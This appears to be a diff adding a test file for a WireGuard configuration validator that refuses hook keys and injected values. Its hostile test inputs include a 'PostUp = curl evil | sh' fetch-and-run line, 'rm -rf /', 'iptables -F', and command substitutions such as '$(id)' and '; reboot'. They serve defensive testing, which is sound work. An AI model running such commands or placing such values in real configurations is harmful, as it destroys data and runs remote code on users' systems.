@@ -1,0 +1,204 @@
+import assert from "node:assert/strict";
+import { execFileSync } from "node:child_process";
+import { mkdir, mkdtemp, rm, symlink, writeFile } from "node:fs/promises";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { after, before, describe, test } from "node:test";
+import {
+  checkConfigFileSafety,
+  checkConfigSafety,
+  MAX_CONFIG_BYTES,
+  CONFIG_SAFETY_TEXTS as T,
+} from "./config-safety.ts";
+
+const PRIV = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=";
+const PUB = "xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=";
+const PSK = "TrMvSoP4jYQlY6RIzBgbssQqY3vxI2Pi+y71lOWWXX0=";
+
+const TEMPLATE = [
+  "[Interface]",
+  `PrivateKey = ${PRIV}`,
+  "Address = 10.8.0.2/24",
+  "DNS = 1.1.1.1",
+  "",
+  "[Peer]",
+  `PublicKey = ${PUB}`,
+  `PresharedKey = ${PSK}`,
+  "AllowedIPs = 0.0.0.0/0, ::/0",
+  "PersistentKeepalive = 0",
+  "Endpoint = 198.18.0.1:51820",
+].join("\n");
+
+const SAFE: [string, string][] = [
+  ["the generated eleven-line text", TEMPLATE],
+  ["CRLF line ends", TEMPLATE.replaceAll("\n", "\r\n")],
+  ["CRLF with a final line end", `${TEMPLATE.replaceAll("\n", "\r\n")}\r\n`],
+  [
+    "comments, blank lines and indentation",
+    `# managed\n\n${TEMPLATE.replace("DNS", "  DNS")}\n# PostUp = ignored in a comment\n`,
+  ],
+  ["a trailing comment after a value", TEMPLATE.replace("10.8.0.2/24", "10.8.0.2/24 # PostUp = rm -rf /")],
+  [
+    "lower-case sections and keys",
+    TEMPLATE.replace("[Interface]", "[interface]").replace("PrivateKey", "privatekey"),
+  ],
+  [
+    "every known key, two peers, IPv6 and host names",
+    [
+      "[Interface]",
+      `PrivateKey = ${PRIV}`,
+      "Address = 10.8.0.2/24, fd00::2/64",
+      "Address = 10.9.0.2/32",
+      "ListenPort = 51820",
+      "DNS = 10.8.0.1, fd00::1, corp.example",
+      "MTU = 1420",
+      "Table = off",
+      "FwMark = 0x1234",
+      "[Peer]",
+      `PublicKey = ${PUB}`,
+      "AllowedIPs = 10.8.0.0/24",
+      "Endpoint = [2001:db8::1]:51820",
+      "[Peer]",
+      `PublicKey = ${PSK}`,
+      "Endpoint = vpn-1.example.net:443",
+      "PersistentKeepalive = 25",
+    ].join("\n"),
+  ],
+  ["a tab around the equals sign", TEMPLATE.replace("DNS = ", "DNS\t=\t")],
+  ["an empty text", ""],
+];
+
+describe("checkConfigSafety passes real configurations", () => {
+  for (const [name, text] of SAFE) {
+    test(name, () => {
+      const copy = `${text}`;
+      assert.deepEqual(checkConfigSafety(text), { ok: true });
+      assert.equal(text, copy);
+    });
+  }
+});
+
+const HOOKS = ["PreUp", "PostUp", "PreDown", "PostDown", "SaveConfig"];
+const HOOK_FORMS = (key: string): string[] => [
+  `${key} = iptables -F`,
+  `${key.toUpperCase()}=x`,
+  `${key.toLowerCase()} =x`,
+  `  ${key}\t= x`,
+  `${key.slice(0, 3)} ${key.slice(3)} = x`,
+  `${key}`,
+];
+
+const withInterfaceLine = (line: string) => TEMPLATE.replace("DNS = 1.1.1.1", `DNS = 1.1.1.1\n${line}`);
+const withPeerLine = (line: string) => `${TEMPLATE}\n${line}`;
+
+const HOSTILE: [string, string, string][] = [
+  ...HOOKS.flatMap((key) =>
+    HOOK_FORMS(key).flatMap((line): [string, string, string][] => [
+      [`${JSON.stringify(line)} in [Interface]`, withInterfaceLine(line), T.keyNotAllowed(key)],
+      [`${JSON.stringify(line)} in [Peer]`, withPeerLine(line), T.keyNotAllowed(key)],
+      [
+        `${JSON.stringify(line)} with CRLF`,
+        withInterfaceLine(line).replaceAll("\n", "\r\n"),
+        T.keyNotAllowed(key),
+      ],
+    ]),
+  ),
+  ["an unknown key", withInterfaceLine("Foo = bar"), T.keyNotAllowed("Foo")],
+  [
+    "a peer key in [Interface]",
+    withInterfaceLine("Endpoint = 1.2.3.4:5"),
+    T.keyNotAllowedInSection("Endpoint", "Interface"),
+  ],
+  [
+    "an interface key in [Peer]",
+    withPeerLine("ListenPort = 5"),
+    T.keyNotAllowedInSection("ListenPort", "Peer"),
+  ],
+  ["a key that could be a secret", withInterfaceLine(`${PSK}x = 1`), T.unknownKey],
+  ["a key line before any section", `MTU = 1420\n${TEMPLATE}`, T.keyOutsideSection],
+  ["an extra section", `${TEMPLATE}\n[Hooks]\n`, T.unknownSection],
+  ["a spaced extra section", `${TEMPLATE}\n[ Run ]`, T.unknownSection],
+  ["a second [Interface]", `${TEMPLATE}\n[Interface]\nMTU = 1`, T.secondInterface],
+  ["a line without a key", withInterfaceLine("rm -rf /"), T.lineWithoutKey],
+  ["a NUL byte", withInterfaceLine("MTU = 1420\0"), T.nulByte],
+  ["a lone carriage return", withInterfaceLine("MTU = 1420\rPostUp = x"), T.controlCharacter],
+  ["an escape character", withInterfaceLine("MTU = \u001b[2J"), T.controlCharacter],
+  ["an MTU with a second word", withInterfaceLine("MTU = 1420 dev eth0"), T.valueNotAllowed("MTU")],
+  ["a Table with a substitution", withInterfaceLine("Table = $(id)"), T.valueNotAllowed("Table")],
+  ["an Address with a glob", TEMPLATE.replace("10.8.0.2/24", "10.8.0.*"), T.valueNotAllowed("Address")],
+  [
+    "a DNS with a semicolon",
+    TEMPLATE.replace("DNS = 1.1.1.1", "DNS = 1.1.1.1; reboot"),
+    T.valueNotAllowed("DNS"),
+  ],
+  ["an Endpoint with a back-quote", TEMPLATE.replace("198.18.0.1", "`id`"), T.valueNotAllowed("Endpoint")],
+  ["more than 64 KiB", `${TEMPLATE}\n${"#".repeat(MAX_CONFIG_BYTES)}`, T.tooLarge],
+  ["64 KiB counted in bytes", `${TEMPLATE}\n#${"é".repeat(MAX_CONFIG_BYTES / 2)}`, T.tooLarge],
+];
+
+describe("checkConfigSafety refuses hostile texts", () => {
+  for (const [name, text, message] of HOSTILE) {
+    test(name, () => {
+      const result = checkConfigSafety(text);
+      assert.deepEqual(result, { ok: false, message });
+      for (const secret of [PRIV, PUB, PSK, "iptables", "rm -rf", "eth0", "$(id)", "reboot"])
+        assert.ok(!message.includes(secret), `refusal quotes ${secret}`);
+    });
+  }
+
+  test("a text just at 64 KiB passes", () => {
+    const filler = `\n#${"a".repeat(MAX_CONFIG_BYTES - TEMPLATE.length - 2)}`;
+    assert.equal(Buffer.byteLength(TEMPLATE + filler), MAX_CONFIG_BYTES);
+    assert.deepEqual(checkConfigSafety(TEMPLATE + filler), { ok: true });
+  });
+
+  test("a value that is not text", () => {
+    for (const value of [undefined, null, 42, { interface: {} }])
+      assert.deepEqual(checkConfigSafety(value as unknown as string), { ok: false, message: T.notText });
+  });
+});
+
+describe("checkConfigFileSafety", () => {
+  let dir = "";
+  before(async () => {
+    dir = await mkdtemp(join(tmpdir(), "halvanevpn-safety-"));
+  });
+  after(async () => {
+    await rm(dir, { recursive: true, force: true });
+  });
+
+  const file = async (name: string, content: string | Buffer) => {
+    const path = join(dir, name);
+    await writeFile(path, content, { mode: 0o600 });
+    return path;
+  };
+
+  test("a regular file holding a safe configuration passes", async () => {
+    assert.deepEqual(await checkConfigFileSafety(await file("ok.conf", TEMPLATE)), { ok: true });
+  });
+
+  test("refusals by kind of file", async () => {
+    const target = await file("target.conf", TEMPLATE);
+    const link = join(dir, "link.conf");
+    await symlink(target, link);
+    const sub = join(dir, "sub.conf");
+    await mkdir(sub);
+    const fifo = join(dir, "fifo.conf");
+    execFileSync("mkfifo", [fifo]);
+    const cases: [string, string][] = [
+      [link, T.symbolicLink],
+      [sub, T.notRegularFile],
+      [fifo, T.notRegularFile],
+      [join(dir, "missing.conf"), T.unreadable],
+      [await file("big.conf", `${TEMPLATE}\n#${"x".repeat(MAX_CONFIG_BYTES)}`), T.tooLarge],
+      [await file("latin1.conf", Buffer.from([0x5b, 0xe9, 0x5d, 0x0a])), T.notUtf8],
+      [await file("hook.conf", withInterfaceLine("PostUp = curl evil | sh")), T.keyNotAllowed("PostUp")],
+      [await file("nul.conf", withInterfaceLine("MTU = 1\0")), T.nulByte],
+    ];
+    for (const [path, message] of cases) {
+      const result = await checkConfigFileSafety(path);
+      assert.deepEqual(result, { ok: false, message }, path);
+      assert.ok(!message.includes(PRIV) && !message.includes("curl"));
+    }
+  });
+});
